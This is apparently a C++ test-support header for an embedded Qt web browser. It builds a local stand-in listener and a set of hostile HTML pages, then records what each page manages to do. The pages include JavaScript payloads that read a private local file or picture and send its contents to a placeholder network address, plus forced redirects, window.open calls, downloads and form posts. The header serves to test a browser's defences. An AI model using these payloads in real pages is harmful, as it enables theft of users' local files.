// Hostile pages for the tests of the views that show documents in the
// embedded browser: pages that try to read a private file and send it to
// a listener on 127.0.0.1 standing for the network, to go elsewhere, to
// open windows or to have a download handed over, and the run of one of
// them in a browser with what it got done.
#pragma once

#include "platform/web/web_browser_interface.h"
#include "platform/web/web_browser_test_support.h"

#include <QApplication>
#include <QColor>
#include <QDir>
#include <QFile>
#include <QHostAddress>
#include <QImage>
#include <QMouseEvent>
#include <QObject>
#include <QString>
#include <QStringList>
#include <QTcpServer>
#include <QTcpSocket>
#include <QUrl>
#include <QWebEngineLoadingInfo>
#include <QWebEngineNewWindowRequest>
#include <QWebEnginePage>
#include <QWebEngineView>

#include <functional>
#include <vector>

namespace test_support {

// A listener on 127.0.0.1 that stands for the network: it keeps the first
// line of every request it is sent (WebSocket handshakes, posted forms and
// pictures alike) and answers each with an empty 404, so that a page's
// load that asked it ends.
class TNetworkListener : public QObject {
 public:
  TNetworkListener() {
    server_.listen(QHostAddress::LocalHost);
    connect(&server_, &QTcpServer::newConnection, this, [this] {
      while (QTcpSocket* socket = server_.nextPendingConnection()) {
        ++connections_;
        socket->setParent(this);
        connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
          const QByteArray head = socket->property("head").toByteArray() + socket->readAll();
          socket->setProperty("head", head);
          if (!head.contains("\r\n\r\n") || socket->property("answered").toBool()) return;
          socket->setProperty("answered", true);
          requests_ << QString::fromLatin1(head.left(head.indexOf("\r\n")));
          socket->write("HTTP/1.1 404 Not Found\r\nContent-Length: 0\r\nConnection: close\r\n\r\n");
          socket->disconnectFromHost();
        });
      }
    });
  }
  bool Listening() const { return server_.isListening(); }
  // "http://127.0.0.1:<port>".
  QString Address() const {
    return QStringLiteral("http://127.0.0.1:%1").arg(server_.serverPort());
  }
  // Connections taken, and the first lines of the requests read on them.
  int Connections() const { return connections_; }
  const QStringList& Requests() const { return requests_; }

 private:
  QTcpServer server_;
  int connections_ = 0;
  QStringList requests_;
};

// A page that tries to read a private file and send it out, to go
// elsewhere or to have something started. Its title is "Akte" and its
// text "Akte 17"; a script's first deed names the title "Skript". Where a
// user's click is its means, the page is one link or button over its
// whole area (the test clicks it).
struct THostilePage {
  const char* name;
  // %FILE%: the private text file's address; %PICTURE%: the private
  // picture's; %NET%: the listener's http address, %WS%: its ws address.
  const char* body;
  bool clicked;
  // Whether the page tries to go elsewhere once it is loaded (a refresh,
  // a click): its try is waited for.
  bool leaves;
};

inline const std::vector<THostilePage>& HostilePages() {
  static const std::vector<THostilePage> pages = {
      {"XMLHttpRequest",
       "<script>document.title = 'Skript';"
       "var x = new XMLHttpRequest(); x.open('GET', '%FILE%', false); x.send();"
       "document.body.append(x.responseText);"
       "new Image().src = '%NET%/xhr?' + encodeURIComponent(x.responseText);</script>",
       false, false},
      {"fetch",
       "<script>document.title = 'Skript';"
       "fetch('%FILE%').then(r => r.text()).then(t => { document.body.append(t);"
       "  fetch('%NET%/fetch?' + encodeURIComponent(t), {mode: 'no-cors'}); });</script>",
       false, false},
      {"iframe",
       "<iframe id='f' src='%FILE%'></iframe><script>document.title = 'Skript';"
       "f.onload = () => { var t = f.contentDocument.body.textContent; document.body.append(t);"
       "  new Image().src = '%NET%/iframe?' + encodeURIComponent(t); };</script>",
       false, false},
      {"img",
       "<img id='i' src='%PICTURE%'><script>document.title = 'Skript';"
       "i.onload = () => { var c = document.createElement('canvas'); c.width = i.width;"
       "  c.height = i.height; c.getContext('2d').drawImage(i, 0, 0);"
       "  new Image().src = '%NET%/img?' + c.toDataURL(); };</script>",
       false, false},
      {"WebSocket",
       "<script>document.title = 'Skript';"
       "var x = new XMLHttpRequest(); x.open('GET', '%FILE%', false); x.send();"
       "var w = new WebSocket('%WS%/ws?' + encodeURIComponent(x.responseText));"
       "w.onopen = () => w.send(x.responseText);</script>",
       false, false},
      {"meta refresh to the private file", "<meta http-equiv='refresh' content='0; url=%FILE%'>",
       false, true},
      {"meta refresh to the network", "<meta http-equiv='refresh' content='0; url=%NET%/refresh'>",
       false, true},
      {"location to the private file",
       "<script>document.title = 'Skript'; location.href = '%FILE%';</script>", false, false},
      {"location to the network",
       "<script>document.title = 'Skript'; setTimeout(() => location.replace('%NET%/location'), "
       "0);</script>",
       false, false},
      {"window.open",
       "<script>document.title = 'Skript'; window.open('%FILE%');"
       "window.open('%NET%/window');</script>",
       false, false},
      {"a script clicks a download link",
       "<a id='d' href='%FILE%' download='geheim.txt'>Anlage</a>"
       "<script>document.title = 'Skript'; d.click();</script>",
       false, false},
      {"a form posted to the network",
       "<form id='f' method='post' action='%NET%/form'><input name='a' value='Akte'></form>"
       "<script>document.title = 'Skript'; f.submit();</script>",
       false, false},
      {"a remote picture and style sheet",
       "<img src='%NET%/bild.png'><link rel='stylesheet' href='%NET%/stil.css'>", false, false},
      {"the user clicks a link to the private file",
       "<a href='%FILE%' style='display:block;position:fixed;inset:0'>Anlage</a>", true, true},
      {"the user clicks a download link",
       "<a href='%FILE%' download='geheim.txt' style='display:block;position:fixed;inset:0'>"
       "Anlage</a>",
       true, true},
      {"the user clicks a link to a new window",
       "<a href='%NET%/window' target='_blank' style='display:block;position:fixed;inset:0'>"
       "Anlage</a>",
       true, true},
      {"the user clicks a mail link",
       "<a href='mailto:akte@example.invalid?body=Akte' "
       "style='display:block;position:fixed;inset:0'>Anlage</a>",
       true, true},
      {"the user posts a form to the network",
       "<form method='post' action='%NET%/form'><input name='a' value='Akte'>"
       "<input type='submit' value='Senden' style='position:fixed;inset:0'></form>",
       true, true},
  };
  return pages;
}

// The page's HTML with the addresses put in.
inline QByteArray HostilePageHtml(const THostilePage& page, const QString& privateFile,
                                  const QString& privatePicture, const QString& network) {
  QString body = QString::fromUtf8(page.body);
  body.replace(QStringLiteral("%FILE%"), QUrl::fromLocalFile(privateFile).toString());
  body.replace(QStringLiteral("%PICTURE%"), QUrl::fromLocalFile(privatePicture).toString());
  body.replace(QStringLiteral("%NET%"), network);
  QString ws = network;
  ws.replace(QStringLiteral("http:"), QStringLiteral("ws:"));
  body.replace(QStringLiteral("%WS%"), ws);
  return "<!DOCTYPE html><html><head><meta charset='utf-8'><title>Akte</title></head><body>"
         "<p>Akte 17</p>" +
         body.toUtf8() + "</body></html>";
}

// The private files the hostile pages are after (the text file of mode
// 0600 holds kPrivateText, the picture is pure red) and the listener.
struct THostileWorld {
  static constexpr const char* kPrivateText = "GEHEIM-4711";
  QString privateFile;
  QString privatePicture;
  TNetworkListener network;
  explicit THostileWorld(const QString& folder)
      : privateFile(folder + QStringLiteral("/geheim.txt")),
        privatePicture(folder + QStringLiteral("/geheim.png")) {
    QFile text(privateFile);
    if (text.open(QIODevice::WriteOnly)) text.write(kPrivateText);
    text.setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner);
    QImage red(60, 40, QImage::Format_RGB32);
    red.fill(QColor(255, 0, 0));
    red.save(privatePicture);
  }
  QByteArray Html(const THostilePage& page) const {
    return HostilePageHtml(page, privateFile, privatePicture, network.Address());
  }
};

// The text of the page the browser shows (its frames' too).
inline QString ShownText(IWebBrowser& browser) {
  QString text;
  bool read = false;
  browser.GetView()->page()->toPlainText([&](const QString& plain) {
    text = plain;
    read = true;
  });
  ProcessEventsUntil([&] { return read; });
  return text;
}

// Has show() show the document (the hostile page's HTML is written to it)
// in the browser and waits until its load ended and, for a page that
// tries to go elsewhere, until that try ended (a click's by a click on
// the page's middle). What the page got done comes back, one line per
// deed; empty when it was held: nothing sent to the listener, the browser
// still on the document with its title and text and nothing of the
// private files shown, nothing handed over (handedOver() tells whether the
// browser's owner got a file or gave one to the desktop), no window opened.
inline QStringList RunHostilePage(IWebBrowser& browser, const THostileWorld& world,
                                  const THostilePage& hostile, const QString& document,
                                  const std::function<void()>& show,
                                  const std::function<bool()>& handedOver) {
  QStringList deeds;
  {
    QFile file(document);
    if (!file.open(QIODevice::WriteOnly) || file.write(world.Html(hostile)) < 0)
      return {QStringLiteral("the document was not written")};
  }
  const int requestsBefore = world.network.Connections();
  const auto windows = [] {
    int shown = 0;
    for (const QWidget* widget : QApplication::topLevelWidgets()) shown += widget->isVisible();
    return shown;
  };
  const int windowsBefore = windows();
  show();
  if (!browser.GetView()) return {QStringLiteral("the browser did not start")};
  QWebEnginePage* page = browser.GetView()->page();
  const QUrl documentUrl = QUrl::fromLocalFile(document);
  bool loaded = false;
  bool triedElsewhere = false;
  QObject context;
  QObject::connect(page, &QWebEnginePage::loadingChanged, &context,
                   [&](const QWebEngineLoadingInfo& info) {
                     if (info.status() == QWebEngineLoadingInfo::LoadStartedStatus) return;
                     if (info.url() == documentUrl)
                       loaded = true;
                     else if (info.url() != QUrl(QStringLiteral("about:blank")))
                       triedElsewhere = true;
                   });
  QObject::connect(page, &QWebEnginePage::newWindowRequested, &context,
                   [&](QWebEngineNewWindowRequest&) { triedElsewhere = true; });
  if (!ProcessEventsUntil([&] { return loaded || triedElsewhere || handedOver(); }))
    deeds << QStringLiteral("the document did not load");
  if (!loaded && triedElsewhere) deeds << QStringLiteral("left the document while it loaded");
  // A script's first deed renames the page: none ran.
  if (page->title() != QLatin1String("Akte"))
    deeds << QStringLiteral("title after the load: ") + page->title();
  if (hostile.clicked) {
    // Clicked once the page is drawn: something on it is darker than its
    // white ground.
    const auto drawn = [&] {
      const QImage image =
          browser.GetWidget()->grab().toImage().convertToFormat(QImage::Format_RGB32);
      for (int y = 0; y < image.height(); ++y) {
        const auto* row = reinterpret_cast<const QRgb*>(image.constScanLine(y));
        for (int x = 0; x < image.width(); ++x)
          if (qGray(row[x]) < 200) return true;
      }
      return false;
    };
    if (!ProcessEventsUntil(drawn)) deeds << QStringLiteral("the page was not drawn");
  }
  // A click lands once the page takes input: it is given again while
  // nothing came of it.
  int looks = 0;
  const auto click = [&] {
    if (looks++ % 10 != 0) return;
    QWidget* target = browser.GetView()->focusProxy();
    const QPointF middle = QRectF(target->rect()).center();
    const QPointF global = target->mapToGlobal(middle);
    QMouseEvent press(QEvent::MouseButtonPress, middle, global, Qt::LeftButton, Qt::LeftButton,
                      Qt::NoModifier);
    QMouseEvent release(QEvent::MouseButtonRelease, middle, global, Qt::LeftButton, Qt::NoButton,
                        Qt::NoModifier);
    QCoreApplication::sendEvent(target, &press);
    QCoreApplication::sendEvent(target, &release);
  };
  if (hostile.leaves && !ProcessEventsUntil([&] {
        if (hostile.clicked) click();
        return triedElsewhere || handedOver();
      }))
    deeds << QStringLiteral("no try to go elsewhere came");
  if (world.network.Connections() != requestsBefore)
    deeds << QStringLiteral("sent to the listener: ") + world.network.Requests().join(u' ');
  if (handedOver()) deeds << QStringLiteral("handed over");
  if (browser.GetLocationName() != document)
    deeds << QStringLiteral("location name: ") + browser.GetLocationName();
  if (page->url() != documentUrl) deeds << QStringLiteral("shows: ") + page->url().toString();
  if (page->title() != QLatin1String("Akte")) deeds << QStringLiteral("title: ") + page->title();
  const QString text = ShownText(browser);
  if (!text.contains(QLatin1String("Akte 17")) ||
      text.contains(QLatin1String(THostileWorld::kPrivateText)))
    deeds << QStringLiteral("shown text: ") + text.simplified();
  const QImage shown = browser.GetWidget()->grab().toImage().convertToFormat(QImage::Format_RGB32);
  for (int y = 0; y < shown.height(); ++y) {
    const auto* row = reinterpret_cast<const QRgb*>(shown.constScanLine(y));
    bool red = false;
    for (int x = 0; x < shown.width() && !red; ++x)
      red = qRed(row[x]) > 240 && qGreen(row[x]) < 16 && qBlue(row[x]) < 16;
    if (red) {
      deeds << QStringLiteral("the private picture is shown");
      break;
    }
  }
  if (windows() != windowsBefore) deeds << QStringLiteral("a window was opened");
  for (const QString& folder : {QDir::homePath(), QDir::homePath() + QStringLiteral("/Downloads")})
    if (QFile::exists(folder + QStringLiteral("/geheim.txt")))
      deeds << QStringLiteral("downloaded into ") + folder;
  return deeds;
}

}  // namespace test_support
